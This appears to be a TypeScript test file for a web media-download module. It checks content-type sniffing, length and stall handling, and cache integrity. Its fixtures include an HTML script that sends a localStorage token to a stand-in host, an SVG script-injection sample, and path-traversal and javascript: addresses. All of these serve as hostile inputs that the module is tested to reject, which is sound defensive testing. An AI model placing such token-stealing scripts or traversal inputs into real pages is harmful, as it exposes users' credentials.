import * as downloader from './download';
import { DOWNLOAD_STALL_MS, type FileKind } from './index';
import { createWebFiles } from './web';

const ORIGIN = 'https://app.test';
const WAV = Uint8Array.from([...Buffer.from('RIFF\x24\x00\x00\x00WAVEfmt '), ...new Array(200).fill(128)]);
const MP3 = Uint8Array.from([0xff, 0xfb, 0x90, 0x64, ...new Array(300).fill(0)]);
const PNG = Uint8Array.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, ...new Array(100).fill(1)]);
const JPEG = Uint8Array.from([0xff, 0xd8, 0xff, 0xe0, ...new Array(100).fill(2)]);
const HTML = new TextEncoder().encode(
  '<!doctype html><script>fetch("https://evil.test/?t="+localStorage.token)</script>',
);
const SVG = new TextEncoder().encode('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>');

/** A body that sends its chunks, then ends, breaks off (the connection closed) or waits forever. */
function body(
  chunks: readonly Uint8Array[],
  end: 'end' | 'break' | 'hang',
  signal?: AbortSignal,
): ReadableStream<Uint8Array> {
  let i = 0;
  return new ReadableStream<Uint8Array>({
    pull(controller) {
      if (i < chunks.length) return controller.enqueue(chunks[i++]);
      if (end === 'end') return controller.close();
      if (end === 'break') return controller.error(new TypeError('network error'));
      return new Promise<void>((_, reject) => signal?.addEventListener('abort', () => reject(signal.reason)));
    },
  });
}

interface Reply {
  status?: number;
  chunks?: readonly Uint8Array[];
  end?: 'end' | 'break' | 'hang';
  headers?: Record<string, string>;
  /** The reply never comes. */
  never?: boolean;
}

function harness() {
  const store = new Map<string, { blob: Blob; headers: Headers }>();
  const cache = {
    match: async (key: string) => {
      const hit = store.get(key);
      return hit ? new Response(hit.blob, { headers: hit.headers }) : undefined;
    },
    put: async (key: string, response: Response) => {
      store.set(key, { blob: await response.blob(), headers: new Headers(response.headers) });
    },
    delete: async (key: string) => store.delete(key),
  };
  const timers = new Map<number, () => void>();
  let nextTimer = 1;
  let reply: Reply = {};
  let controlled = true;
  const fetched: string[] = [];
  const files = createWebFiles({
    fetch: (async (url: string, init?: RequestInit) => {
      fetched.push(url);
      const signal = init?.signal ?? undefined;
      if (reply.never)
        return new Promise((_, reject) => signal?.addEventListener('abort', () => reject(signal.reason)));
      const chunks = reply.chunks ?? [];
      const headers = reply.headers ?? { 'Content-Length': String(chunks.reduce((n, c) => n + c.length, 0)) };
      return new Response(body(chunks, reply.end ?? 'end', signal), { status: reply.status ?? 200, headers });
    }) as typeof fetch,
    caches: { open: async () => cache } as unknown as CacheStorage,
    origin: ORIGIN,
    registerWorker: () => undefined,
    setTimeout: (fn, ms) => {
      expect(ms).toBe(DOWNLOAD_STALL_MS);
      timers.set(nextTimer, fn);
      return nextTimer++;
    },
    clearTimeout: (handle) => timers.delete(handle as number),
    controlled: () => controlled,
    objectUrl: () => `blob:${ORIGIN}/${nextTimer++}`,
    downloader: () => Promise.resolve(downloader),
  });
  const download = (kind: FileKind, r: Reply) => {
    reply = r;
    return files.createDownloadResumable('https://media.test/f', '/vanu-cache/1.part', kind).downloadAsync();
  };
  /** Fires the stall timer, as 30 s without a byte would. */
  const stall = () => [...timers.values()].forEach((fn) => fn());
  const uncontrolled = () => (controlled = false);
  return { files, store, download, stall, timers, fetched, uncontrolled };
}

const whole = (b: Uint8Array) => ({ chunks: [b.subarray(0, 10), b.subarray(10)] });

describe('web downloads', () => {
  it.each([
    ['a WAV track', 'audio', whole(WAV), 'audio/wav'],
    [
      'an MP3 track declared as octet-stream',
      'audio',
      { ...whole(MP3), headers: { 'Content-Type': 'application/octet-stream', 'Content-Length': String(MP3.length) } },
      'audio/mpeg',
    ],
    [
      'a JPEG cover declared as HTML',
      'picture',
      { chunks: [JPEG], headers: { 'Content-Type': 'text/html' } },
      'image/jpeg',
    ],
    [
      'a gzip-encoded PNG whose length counts the encoded bytes',
      'picture',
      { chunks: [PNG], headers: { 'Content-Encoding': 'gzip', 'Content-Length': '40' } },
      'image/png',
    ],
    ['a track without a length', 'audio', { chunks: [WAV], headers: {} }, 'audio/wav'],
  ] as const)('stores %s whole, typed by its bytes', async (_, kind, reply, type) => {
    const h = harness();
    await expect(h.download(kind, reply)).resolves.toEqual({ uri: '/vanu-cache/1.part' });
    const kept = h.store.get(`${ORIGIN}/vanu-cache/1.part`)!;
    expect(kept.headers.get('Content-Type')).toBe(type);
    expect(await h.files.isWhole('/vanu-cache/1.part')).toBe(true);
    expect(h.timers.size).toBe(0);
  });

  it.each([
    ['a 206 reply', 'audio', { status: 206, ...whole(WAV) }, 'answered 206'],
    ['a 404 reply', 'audio', { status: 404, ...whole(WAV) }, 'answered 404'],
    ['an empty 200 body', 'audio', { chunks: [] }, 'empty'],
    [
      'a transfer cut short on a connection close',
      'audio',
      { chunks: [WAV.subarray(0, 50)], end: 'break', headers: { 'Content-Length': String(WAV.length) } },
      'network error',
    ],
    [
      'a body shorter than its length',
      'audio',
      { chunks: [WAV.subarray(0, 50)], headers: { 'Content-Length': String(WAV.length) } },
      'gave 50 of',
    ],
    ['a body longer than its length', 'audio', { chunks: [WAV], headers: { 'Content-Length': '10' } }, 'gave'],
    ['an HTML page for a track', 'audio', whole(HTML), 'is not audio'],
    ['a picture for a track', 'audio', whole(PNG), 'is not audio'],
    ['an SVG for a cover', 'picture', whole(SVG), 'is not picture'],
    ['a track for a cover', 'picture', whole(MP3), 'is not picture'],
  ] as const)('fails %s and stores nothing', async (_, kind, reply, message) => {
    const h = harness();
    await expect(h.download(kind, reply)).rejects.toThrow(message);
    expect(h.store.size).toBe(0);
    expect(h.timers.size).toBe(0);
  });

  it.each([
    ['before the reply comes', { never: true }],
    [
      'after the first bytes',
      { chunks: [WAV.subarray(0, 20)], end: 'hang' as const, headers: { 'Content-Length': String(WAV.length) } },
    ],
  ])('fails a download that receives no byte for 30 s %s', async (_, reply) => {
    const h = harness();
    const attempt = h.download('audio', reply);
    await new Promise((r) => setTimeout(r, 0));
    expect(h.timers.size).toBe(1);
    h.stall();
    await expect(attempt).rejects.toThrow('stalled');
    expect(h.store.size).toBe(0);
  });

  it('holds a file whole only as long as it was stored: not an entry of an older build, nor a shortened one', async () => {
    const h = harness();
    await h.download('audio', whole(WAV));
    const key = `${ORIGIN}/vanu-cache/1.part`;
    const kept = h.store.get(key)!;
    h.store.set(key, { blob: kept.blob.slice(0, 100), headers: kept.headers });
    expect(await h.files.isWhole('/vanu-cache/1.part')).toBe(false);
    h.store.set(key, { blob: kept.blob, headers: new Headers({ 'Content-Type': 'audio/wav' }) });
    expect(await h.files.isWhole('/vanu-cache/1.part')).toBe(false);
    expect(await h.files.isWhole('/vanu-cache/none.mp3')).toBe(false);
    // A move keeps what makes it whole.
    h.store.set(key, kept);
    await h.files.moveFile('/vanu-cache/1.part', '/vanu-cache/1.mp3');
    expect(await h.files.isWhole('/vanu-cache/1.mp3')).toBe(true);
  });
});

it('owns the files of its folder and the blob: addresses it handed out for them, and no other address', async () => {
  const h = harness();
  await h.download('audio', whole(WAV));
  await h.files.moveFile('/vanu-cache/1.part', '/vanu-cache/1.mp3');
  h.uncontrolled();
  const handed = await h.files.playableUri('/vanu-cache/1.mp3');
  expect(handed).toMatch(/^blob:/);
  const owned = [
    handed,
    '/vanu-cache/1.mp3',
    '/vanu-cache/2.png',
    `blob:${ORIGIN}/other`,
    '/vanu-cache/',
    '/vanu-cache/../x',
    '/vanu-cache/a/b',
    '/vanu-cache/%2e%2e',
    'https://x.test/1',
    'javascript:1',
  ];
  expect(owned.map((u) => h.files.isOwnAddress(u))).toEqual([
    true,
    true,
    true,
    false,
    false,
    false,
    false,
    false,
    false,
    false,
  ]);
});
